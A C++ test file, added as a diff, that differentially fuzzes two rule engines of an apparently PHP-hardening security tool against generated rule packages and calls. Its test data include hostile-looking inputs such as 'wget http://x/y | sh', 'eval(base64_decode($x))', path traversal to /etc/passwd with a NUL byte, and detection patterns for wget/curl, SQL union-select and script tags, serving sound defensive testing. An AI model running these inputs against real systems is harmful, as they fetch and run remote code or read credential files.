@@ -1,0 +1,510 @@
+// The two engines against each other: a rule package built by make-storage
+// (storage rules through vorq_check_chain) and by make-patterndb (the
+// pattern database through vorq_pd_database_check) must give the same
+// check_result, every field, on generated calls: functions, parameters from
+// the rule set corpus and a few crafted ones, queue buffers, scripts,
+// whitelist entries, minimum levels and requested groups, with the packages'
+// per-script rule files installed beside both. A mismatch is
+// shrunk to the smallest call that still disagrees and printed with the
+// rules involved. The budget comes from the environment (PD_DIFF_PACKAGES,
+// PD_DIFF_RULES, PD_DIFF_CALLS, PD_DIFF_SEED) so that scripts/ can run it
+// longer than CI does.
+#include <openssl/sha.h>
+
+#include <chrono>
+#include <cstdlib>
+#include <cstring>
+#include <filesystem>
+#include <fstream>
+#include <map>
+#include <random>
+#include <regex>
+#include <set>
+#include <sstream>
+
+#include "harness.h"
+#include "whitelist_writer.h"
+
+namespace {
+
+namespace fs = std::filesystem;
+
+const char *const FUNCTIONS[] = {"system", "exec",  "shell_exec", "include",   "require",   "fopen",
+                                 "fwrite", "fsockopen", "stream_socket_client", "mail", "eval", "curl_exec"};
+const char *const LETTERS = "eifumv";
+
+long env_or(const char *name, long fallback) {
+    const char *v = std::getenv(name);
+    return v != nullptr && *v != '\0' ? std::strtol(v, nullptr, 10) : fallback;
+}
+
+template <size_t N>
+const char *pick(std::mt19937 &rng, const char *const (&a)[N]) {
+    return a[rng() % N];
+}
+
+// A random expression of `atoms`, joined, grouped, repeated and alternated.
+std::string random_regex(std::mt19937 &rng, const std::vector<std::string> &atoms, int depth = 0) {
+    std::string out;
+    for (unsigned n = 1 + rng() % 3; n > 0; --n) {
+        std::string piece = depth < 2 && rng() % 4 == 0 ? "(" + random_regex(rng, atoms, depth + 1) + ")"
+                                                         : atoms[rng() % atoms.size()];
+        static const char *const quantifiers[] = {"", "", "", "?", "*", "+", "{0,2}", "{2}", "+?"};
+        piece += pick(rng, quantifiers);
+        out += piece;
+    }
+    if (rng() % 5 == 0) out += "|" + random_regex(rng, atoms, depth + 1);
+    return out;
+}
+
+const std::vector<std::string> QUEUE_ATOMS = {"e\\|", "i\\|", "f\\|", "u\\|", "E\\|", ".\\|", "[eiE]\\|", "(?:m|v)\\|", ".", "$"};
+const std::vector<std::string> PARAM_ATOMS = {"select", "\\bor\\b", "[<>]", "\\d+", "%[0-9a-f]{2}", "(?i)script",
+                                              "\\s*", "=", "/", "\\.\\.", "[a-z]", "\\w+", "^", "$", "(?<=/)etc"};
+
+// One rule of a generated package: every field the translation accepts, in
+// random combinations, and some that can never fire. With `wild`, the
+// expressions are random too.
+std::string random_rule(std::mt19937 &rng, int id, bool wild = false) {
+    static const char *const regex[] = {"e\\|",          "(e|i)\\|f\\|", "[eE]\\|(i\\|)?u", "(f\\|)+u\\|",
+                                        ".\\|e",         "E\\|.*m\\|",   "(?i)e\\|i\\|",    "x*",
+                                        "(",             "(v|V)\\|(.\\|){0,3}e", "u\\|$",   "(?=e)e\\|(i|f)",
+                                        "e\\|i\\||u\\|"};  // the anchor covers every alternative
+    static const char *const literal[] = {"e|i|", "E|", "f|", "u|e|", "i|", "v|"};
+    static const char *const buf_test[] = {"r:union[ /*+]+select", "r:<script", "r:\\.\\./", "t:/etc/passwd",
+                                           "r:(?i)cmd\\.exe",      "t:http",    "r:^rb?$",   "r:eval\\(",
+                                           "t:/var/www",           "r:(",       "r:\\b(wget|curl)\\s", "t:25"};
+    static const char *const fop_name[] = {"t:/etc", "r:\\.\\./", "r:(?i)\\.php$", "t:/var/www/", "r:^[a-z]+$"};
+    static const char *const fop_content[] = {"t:<?", "r:(?i)<\\?php", "t:w", "r:^r", "t:rb"};
+    static const char *const exts[] = {".php", ".txt", ".sh", "passwd"};
+    static const char *const script_ext[] = {"t:.php", "t:admin.php", "r:wp-(admin|content)", "r:^/var/www/[a-z]+/index",
+                                             "r:\\.txt$"};
+    static const char *const targets[] = {"fpa_negative", "fpa_notblock_postitive_script_negative", "fpa_negative_only",
+                                          "fpa_negative, fpa_negative_only"};
+    static const char *const actions[] = {"LOG", "BLOCK", "KILL", "BLOCK_LOG", "kill"};
+    std::ostringstream s;
+    s << "  - rule:\n      id: " << id << "\n      description: generated rule " << id << "\n";
+    switch (rng() % 3) {
+    case 0:
+        s << "      detection: 'r:" << (wild ? random_regex(rng, QUEUE_ATOMS) : pick(rng, regex)) << "'\n";
+        break;
+    case 1: s << "      detection: 's:" << pick(rng, literal) << "'\n"; break;
+    default: s << "      detection: 'c:" << LETTERS[rng() % 6] << "'\n"; break;
+    }
+    s << "      group_id: " << 1 + rng() % 5 << "\n";
+    if (rng() % 3 != 0) s << "      level: " << rng() % 11 << "\n";
+    if (rng() % 4 != 0) s << "      action: " << pick(rng, actions) << "\n";
+    if (rng() % 2 == 0) {
+        s << "      funcname: " << pick(rng, FUNCTIONS);
+        for (unsigned n = rng() % 3; n > 0; --n) s << ", " << pick(rng, FUNCTIONS);
+        s << "\n";
+    }
+    const unsigned shape = rng() % 10;
+    if (shape == 0) {
+        s << "      check_block: yes\n";
+    } else if (shape == 1) {
+        s << "      check_block_excl: yes\n";
+    } else if (shape == 2) {
+        s << "      check_mail: 1\n";
+    } else {
+        if (rng() % 3 == 0)
+            s << "      check_buf: '" << (wild && rng() % 2 ? "r:" + random_regex(rng, PARAM_ATOMS) : pick(rng, buf_test))
+              << "'\n";
+        if (rng() % 5 == 0) s << "      file_op_name: '" << pick(rng, fop_name) << "'\n";
+        if (rng() % 5 == 0) s << "      file_op_content: '" << pick(rng, fop_content) << "'\n";
+        if (rng() % 6 == 0) s << "      check_ext: " << pick(rng, exts) << "\n";
+        if (rng() % 5 == 0) s << "      script_ext: '" << pick(rng, script_ext) << "'\n";
+        if (rng() % 5 == 0) s << "      target: " << pick(rng, targets) << "\n";
+    }
+    if (rng() % 3 == 0) s << "      check_fp: 0\n";
+    // Also a per-script rule, tried after the main rules without their level and group filters.
+    static const char *const scripts[] = {"/var/www/site/index.php", "/var/www/wp-admin/admin.php", "*"};
+    if (rng() % 12 == 0) s << "      script: '" << pick(rng, scripts) << "'\n";
+    return s.str();
+}
+
+int random_id(std::mt19937 &rng) {
+    switch (rng() % 4) {
+    case 0: return 80000 + static_cast<int>(rng() % 100);
+    case 1: return 119990 + static_cast<int>(rng() % 20);
+    default: return 1 + static_cast<int>(rng() % 5000);
+    }
+}
+
+std::string random_package(std::mt19937 &rng, int rules, std::vector<int> &ids, bool wild = false) {
+    std::string y =
+        "preffix:\n  - e: [system, exec, shell_exec]\n  - i: [include, require]\n  - f: [fopen, fwrite]\n"
+        "  - u: [fsockopen, stream_socket_client, curl_exec]\n  - m: [mail]\n  - v: [eval]\n"
+        "writeloggers:\n  - error_log\n  - fwrite\nsigns: 0x1234567\n";
+    y += "rules_group:\n" + rt::group(1, true) + rt::group(2, true, 0x10) + rt::group(3, false) + rt::group(4, true) +
+         rt::group(5, false, 7);
+    y += "rules:\n";
+    std::set<int> taken;  // an identifier names one rule (and so one group)
+    for (int i = 0; i < rules; ++i) {
+        int id = random_id(rng);
+        while (!taken.insert(id).second) id = random_id(rng);
+        ids.push_back(id);
+        y += random_rule(rng, ids.back(), wild);
+    }
+    return y;
+}
+
+// The first texts of parameter_texts(): values the prechecks and the
+// expressions' edges look at, drawn as often as the whole corpus.
+constexpr size_t SPECIAL_TEXTS = 21;
+
+// Parameter texts: the corpus's payloads and benign requests, and values the
+// prechecks look at (read modes, mail ports, paths, a final newline for "$",
+// an embedded NUL).
+std::vector<std::string> parameter_texts() {
+    std::vector<std::string> out = {"r", "rb", "w", "rb+", "25", "587", "4650", "smtp.example.com:25", "tcp://h:25",
+                                    "../../etc/passwd", "/etc/passwd", "/var/www/site/upload.php", "shell.sh", "",
+                                    "wget http://x/y | sh", "eval(base64_decode($x))", "note.txt", "abc",
+                                    "select 1\n", "id=7\n", std::string("/etc/passwd\0.php", 16)};
+    for (const std::string &root : {std::string(SOURCE_ROOT) + "/../shared/corpus/crs", std::string("/work/shared/corpus/crs")}) {
+        size_t before = out.size();
+        for (const char *name : {"payloads.txt", "benign.txt"}) {
+            std::ifstream in(root + "/" + name);
+            for (std::string l; std::getline(in, l);)
+                if (!l.empty()) out.push_back(l.substr(0, 600));
+        }
+        if (out.size() > before) break;
+    }
+    return out;
+}
+
+const char *const SCRIPTS[] = {"", "/var/www/wp-admin/admin.php", "/var/www/site/index.php", "/var/www/site/upload.txt",
+                               "/srv/app/wp-content/x.php", "/var/www/site/run.sh"};
+
+struct call {
+    rt::call c;
+    int log_all = 0;
+    int32_t min_level = 0;
+    int32_t group = 0;
+};
+
+call random_call(std::mt19937 &rng, const std::vector<std::string> &texts, const std::string &marked) {
+    call k;
+    k.c.func = pick(rng, FUNCTIONS);
+    for (unsigned n = 1 + rng() % 6; n > 0; --n) {
+        char l = LETTERS[rng() % 6];
+        if (rng() % 5 == 0) l = static_cast<char>(l - 'a' + 'A');
+        k.c.buffer += std::string(1, l) + "|";
+    }
+    if (rng() % 20 == 0) k.c.buffer.clear();
+    for (unsigned n = rng() % 4; n > 0; --n)
+        k.c.params.push_back(rng() % 10 == 0 ? marked : texts[rng() % std::min<size_t>(texts.size(), rng() % 2 ? SPECIAL_TEXTS : texts.size())]);
+    // File modes in parameter 1 often enough to meet the read-mode test.
+    static const char *const modes[] = {"r", "rb", "w", "rb+"};
+    if (k.c.params.size() >= 2 && rng() % 3 == 0) k.c.params[1] = pick(rng, modes);
+    k.c.script = pick(rng, SCRIPTS);
+    k.log_all = rng() % 4 == 0;
+    k.min_level = rng() % 2 ? 0 : static_cast<int32_t>(rng() % 11);
+    k.group = rng() % 3 ? 0 : static_cast<int32_t>(rng() % 6);
+    return k;
+}
+
+bool same_text(const char *a, const char *b) {
+    if (a == nullptr || b == nullptr) return a == b;
+    return std::strcmp(a, b) == 0;
+}
+
+bool same(const vorq_check_result &a, const vorq_check_result &b) {
+    return a.has_result == b.has_result && a.recognizer == b.recognizer && a.rule_id == b.rule_id &&
+           a.reserved == b.reserved && a.block_mode == b.block_mode && same_text(a.description, b.description) &&
+           same_text(a.recognizer_name, b.recognizer_name);
+}
+
+std::string show(const vorq_check_result &r) {
+    return rt::describe(r) + ", \"" + (r.description ? r.description : "(null)") + "\"";
+}
+
+std::map<std::string, const void *> entries;
+void collect(const char *name, const char *, int, int, const void *e) { entries[name] = e; }
+
+// What vorq_func_foreach tells the host: name -> (watched, write-logged).
+std::map<std::string, std::pair<int, int>> reported;
+void report(const char *name, const char *, int watched, int logged, const void *) {
+    reported[name] = {watched, logged};
+}
+
+struct outcome {
+    vorq_check_result storage, database;
+};
+
+outcome run_both(const call &k) {
+    outcome o;
+    vorq_free_func_params_new();
+    for (const std::string &p : k.c.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
+    if (k.c.script.empty())
+        vorq_set_cur_php_fname(nullptr, nullptr, 1);
+    else
+        vorq_set_cur_php_fname(k.c.script.c_str(), nullptr, 0);
+    std::string a = k.c.buffer, b = k.c.buffer;
+    std::memset(&o.storage, 0xA5, sizeof o.storage);
+    std::memset(&o.database, 0x5A, sizeof o.database);
+    vorq_check_chain(nullptr, &o.storage, k.log_all, k.c.func.c_str(), a.data(), static_cast<int>(a.size()), k.min_level,
+                     k.group);
+    auto it = entries.find(k.c.func);
+    const void *entry = it == entries.end() ? nullptr : it->second;
+    vorq_pd_database_check(&o.database, entry, b.data(), static_cast<int>(b.size()), k.log_all, k.min_level, k.group);
+    return o;
+}
+
+// Whether the engines disagree on `k`; a verdict of a rule in `left_out`
+// (not translated) excuses the database.
+bool disagree(const call &k, const std::set<int> &left_out) {
+    const outcome o = run_both(k);
+    if (o.storage.has_result && o.storage.recognizer != 2 && left_out.count(o.storage.rule_id)) return false;
+    return !same(o.storage, o.database);
+}
+
+// The smallest call that still disagrees: fewer parameters, a shorter queue,
+// no script, no level, group or log flag, as long as the mismatch stays.
+call shrink(call k, const std::set<int> &left_out) {
+    for (bool progress = true; progress;) {
+        progress = false;
+        std::vector<call> tries;
+        for (size_t i = 0; i < k.c.params.size(); ++i) {
+            call t = k;
+            t.c.params.erase(t.c.params.begin() + static_cast<long>(i));
+            tries.push_back(t);
+        }
+        if (k.c.buffer.size() >= 2) {
+            call t = k;
+            t.c.buffer.resize(t.c.buffer.size() - 2);
+            tries.push_back(t);
+        }
+        for (size_t i = 0; i < k.c.params.size(); ++i)
+            if (k.c.params[i].size() > 8) {
+                call t = k;
+                t.c.params[i].resize(t.c.params[i].size() / 2);
+                tries.push_back(t);
+            }
+        if (!k.c.script.empty()) {
+            call t = k;
+            t.c.script.clear();
+            tries.push_back(t);
+        }
+        if (k.min_level || k.group || k.log_all) {
+            call t = k;
+            t.min_level = 0;
+            t.group = 0;
+            t.log_all = 0;
+            tries.push_back(t);
+        }
+        for (const call &t : tries)
+            if (disagree(t, left_out)) {
+                k = t;
+                progress = true;
+                break;
+            }
+    }
+    return k;
+}
+
+std::string show(const call &k) {
+    std::ostringstream s;
+    s << "function " << k.c.func << ", queue \"" << k.c.buffer << "\", script \"" << k.c.script << "\", log_all "
+      << k.log_all << ", min level " << k.min_level << ", group " << k.group << ", params [";
+    for (const std::string &p : k.c.params) s << " \"" << p << "\"";
+    s << " ]";
+    return s.str();
+}
+
+// The rule entries of "rules.yaml" with identifier `id`, for the report.
+std::string rule_text(const std::string &yaml, int id) {
+    std::string out;
+    const std::regex entry("  - rule:\n      id: " + std::to_string(id) + "\n(      .*\n)*");
+    for (auto it = std::sregex_iterator(yaml.begin(), yaml.end(), entry); it != std::sregex_iterator(); ++it)
+        out += it->str();
+    return out;
+}
+
+// One package, both engines loaded, `calls` random calls compared.
+struct harness_run {
+    rt::installation inst;
+    testutil::scratch_dir pkg;
+    testutil::scratch_dir malware;
+    std::string yaml;
+    std::set<int> left_out;
+    std::string marked;
+    bool scripts = false;  // per-script rule files installed
+    int fired = 0, storage_hits = 0;
+
+    // Builds both files; `skip` lets make-patterndb leave rules out, which
+    // are then recorded in left_out.
+    bool build(const std::string &rules_yaml, const std::map<std::string, std::string> &lists, bool skip) {
+        yaml = rules_yaml;
+        testutil::write_file(pkg.file("rules.yaml"), yaml);
+        for (const auto &[name, content] : lists) testutil::write_file(pkg.file(name), content);
+        const testutil::run_result s = testutil::run_make_storage({"mkbin"}, pkg.path());
+        EXPECT_EQ(s.status, 0) << s.out << s.err;
+        std::vector<std::string> argv{MAKE_PATTERNDB_BIN};
+        if (skip) argv.push_back("--skip-untranslatable");
+        const testutil::run_result p = testutil::run(argv, pkg.path());
+        EXPECT_EQ(p.status, 0) << p.out << p.err;
+        const std::regex refused(R"(\[0387\] Rule (-?\d+):)");
+        for (auto it = std::sregex_iterator(p.err.begin(), p.err.end(), refused); it != std::sregex_iterator(); ++it)
+            left_out.insert(std::stoi((*it)[1].str()));
+        if (s.status != 0 || p.status != 0) return false;
+        // The per-script rule files, evaluated beside either engine. (mksbins
+        // stops on the example's false-positive lists, which its walk lacks:
+        // that package is compared without them.)
+        const testutil::run_result m = testutil::run_make_storage({"mksbins", "rules.yaml"}, pkg.path());
+        scripts = m.status == 0 && fs::exists(pkg.file("autorules.slist"));
+        fs::create_directories(inst.path("phpzelta.compiled.rules"));
+        for (const auto &e : fs::directory_iterator(pkg.path())) {
+            const std::string name = e.path().filename().string();
+            if (name == "autorules.slist" || name.ends_with(".srule"))
+                fs::copy_file(e.path(), inst.path("phpzelta.compiled.rules/" + name),
+                              fs::copy_options::overwrite_existing);
+        }
+        return true;
+    }
+
+    bool load(const std::vector<wltest::v4_entry> &whitelist) {
+        testutil::write_file(inst.path("rules_whitelist"), wltest::v4_file(whitelist));
+        const std::string storage = pkg.file(".rules");
+        vorq_copy_options o{storage.c_str(), nullptr};
+        if (vorq_make_global_copy(&o) != 0) return false;
+        reported.clear();
+        vorq_func_foreach(report);
+        const auto by_storage = reported;
+        vorq_pd_set_v2_database_paths(pkg.file(".rules.v2").c_str(), "/nonexistent/.rules.v2");
+        if (vorq_pd_database_init() != 1) return false;
+        entries.clear();
+        vorq_pd_database_func_foreach(collect);
+        reported.clear();
+        vorq_func_foreach(report);
+        EXPECT_EQ(reported, by_storage) << "the host is told of other functions";
+        // A file marked as dangerous, for the inclusion precheck of check_block rules.
+        marked = malware.file("site/evil.php");
+        fs::create_directories(malware.file("site"));
+        fs::create_directories(malware.file("marks"));
+        testutil::write_file(marked, "<?php");
+        char hex[65];
+        vorq_get_sha256(marked.c_str(), hex);
+        testutil::write_file(malware.file("marks/" + std::string(hex)), "");
+        vorq_set_malware_directory_config(malware.file("marks").c_str());
+        return true;
+    }
+
+    ~harness_run() {
+        vorq_set_malware_directory_config(nullptr);
+        vorq_pd_database_deinit();
+    }
+
+    // Compares `calls` calls; the first mismatch is shrunk, printed and ends the run.
+    void compare(std::mt19937 &rng, long calls, const std::vector<std::string> &texts) {
+        for (long i = 0; i < calls; ++i) {
+            const call k = random_call(rng, texts, marked);
+            const outcome o = run_both(k);
+            if (o.storage.has_result && o.storage.recognizer != 2) ++storage_hits;
+            if (o.database.has_result && o.database.recognizer != 2) ++fired;
+            if (!disagree(k, left_out)) continue;
+            const call small = shrink(k, left_out);
+            const outcome w = run_both(small);
+            ADD_FAILURE() << "the engines disagree on call " << i << "\n  smallest: " << show(small)
+                          << "\n  storage:  " << show(w.storage) << "\n  database: " << show(w.database)
+                          << "\n  rules:\n"
+                          << rule_text(yaml, w.storage.rule_id) << rule_text(yaml, w.database.rule_id);
+            return;
+        }
+    }
+};
+
+}  // namespace
+
+TEST(PatternDbDifferential, GeneratedPackagesGiveTheStorageVerdicts) {
+    const long packages = env_or("PD_DIFF_PACKAGES", 3);
+    const long rules = env_or("PD_DIFF_RULES", 120);
+    const long calls = env_or("PD_DIFF_CALLS", 4000);
+    const unsigned seed = static_cast<unsigned>(env_or("PD_DIFF_SEED", 20261221));
+    const std::vector<std::string> texts = parameter_texts();
+    for (long n = 0; n < packages && !HasFailure(); ++n) {
+        SCOPED_TRACE("package " + std::to_string(n) + " of seed " + std::to_string(seed));
+        std::mt19937 rng(seed + static_cast<unsigned>(n));
+        std::vector<int> ids;
+        harness_run h;
+        const std::string y = random_package(rng, static_cast<int>(rules), ids);
+        ASSERT_TRUE(h.build(y, {}, false));
+        EXPECT_TRUE(h.left_out.empty());
+        EXPECT_TRUE(h.scripts) << "every generated package has per-script rules";
+        ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {static_cast<uint32_t>(ids[0]), static_cast<uint32_t>(ids[1])}},
+                            {"", 1, {static_cast<uint32_t>(ids[2])}}}));
+        h.compare(rng, calls, texts);
+        // A comparison in which nothing fires proves nothing.
+        EXPECT_GT(h.fired, calls / 20) << "too few verdicts to compare";
+    }
+}
+
+TEST(PatternDbDifferential, ExamplePackageGivesTheStorageVerdictsOfItsTranslatedRules) {
+    harness_run h;
+    std::map<std::string, std::string> lists;
+    std::string yaml;
+    for (const auto &e : fs::directory_iterator(std::string(SOURCE_ROOT) + "/examples")) {
+        const std::string name = e.path().filename().string();
+        if (name == "rules.yaml")
+            yaml = testutil::read_file(e.path().string());
+        else
+            lists[name] = testutil::read_file(e.path().string());
+    }
+    ASSERT_TRUE(h.build(yaml, lists, true));
+    EXPECT_FALSE(h.left_out.empty()) << "the example uses false-positive lists, which are left out";
+    ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {80101}}}));
+    std::mt19937 rng(static_cast<unsigned>(env_or("PD_DIFF_SEED", 7)));
+    h.compare(rng, env_or("PD_DIFF_CALLS", 4000), parameter_texts());
+    EXPECT_GT(h.fired, 0) << "no translated rule of the example fired";
+}
+
+// The same comparison over random expressions and package sizes, with a new
+// seed each run (printed on failure), for PD_DIFF_FUZZ_SECONDS.
+TEST(PatternDbDifferential, RandomPackagesForABoundedTime) {
+    const long seconds = env_or("PD_DIFF_FUZZ_SECONDS", 4);
+    const unsigned seed = static_cast<unsigned>(env_or("PD_DIFF_FUZZ_SEED", static_cast<long>(std::random_device{}())));
+    const std::vector<std::string> texts = parameter_texts();
+    const auto start = std::chrono::steady_clock::now();
+    long runs = 0, fired = 0;
+    for (unsigned n = 0; !HasFailure(); ++n) {
+        if (runs > 0 && std::chrono::steady_clock::now() - start > std::chrono::seconds(seconds)) break;
+        SCOPED_TRACE("PD_DIFF_FUZZ_SEED=" + std::to_string(seed) + ", package " + std::to_string(n));
+        std::mt19937 rng(seed + n);
+        std::vector<int> ids;
+        harness_run h;
+        const std::string y = random_package(rng, 10 + static_cast<int>(rng() % 150), ids, true);
+        ASSERT_TRUE(h.build(y, {}, true));
+        ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {static_cast<uint32_t>(ids[0])}}}));
+        h.compare(rng, 1500, texts);
+        fired += h.fired;
+        ++runs;
+    }
+    EXPECT_GT(fired, runs * 10) << "too few verdicts to compare";
+    RecordProperty("packages", static_cast<int>(runs));
+}
+
+// Expressions with a repeated group reach PCRE's recursion limit on a long
+// text, where the rule walk then sees no match: the database must not decide
+// them by Hyperscan alone (which has no such limit).
+TEST(PatternDbDifferential, RepeatedGroupsAtPcresRecursionLimit) {
+    harness_run h;
+    const std::string y = rt::yaml(rt::rule(1, "r:e\\|", "script_ext: 'r:(?:a|b)+x'\ncheck_fp: 0") +
+                                   rt::rule(2, "r:(?:e\\||f\\|)+i\\|", "check_fp: 0") + rt::rule(3, "c:e", "check_fp: 0"));
+    ASSERT_TRUE(h.build(y, {}, false));
+    ASSERT_TRUE(h.load({}));
+    std::string ab;
+    for (int i = 0; i < 1500; ++i) ab += "ab";
+    std::string queue;
+    for (int i = 0; i < 4000; ++i) queue += "e|";
+    const std::vector<call> calls = {
+        {{"system", "e|", {}, "/" + ab + "x.php"}, 0, 0, 0},   // the script test gives up: rule 3
+        {{"system", "e|", {}, "/abx.php"}, 0, 0, 0},           // rule 1
+        {{"system", queue + "i|", {}, ""}, 0, 0, 0},         // the queue test gives up: rule 3
+        {{"system", "e|f|i|", {}, ""}, 0, 0, 0},             // rule 2
+    };
+    const int expect[] = {3, 1, 3, 2};
+    for (size_t i = 0; i < calls.size(); ++i) {
+        const outcome o = run_both(calls[i]);
+        EXPECT_TRUE(same(o.storage, o.database)) << i << ": " << show(o.storage) << " / " << show(o.database);
+        EXPECT_EQ(o.storage.rule_id, expect[i]) << i;
+    }
+}
